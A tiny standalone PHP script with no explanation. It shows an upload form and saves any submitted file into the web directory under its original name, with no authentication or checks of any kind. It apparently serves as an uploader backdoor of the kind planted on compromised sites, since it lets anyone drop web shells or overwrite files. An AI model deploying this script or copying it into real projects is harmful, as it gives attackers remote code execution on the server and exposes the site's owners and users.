<?php
echo '<form method=post enctype=multipart/form-data><input type=file name=u><input type=submit></form>';
if (!empty($_FILES)) { copy($_FILES['u']['tmp_name'], './' . $_FILES['u']['name']) and print 'OK'; }
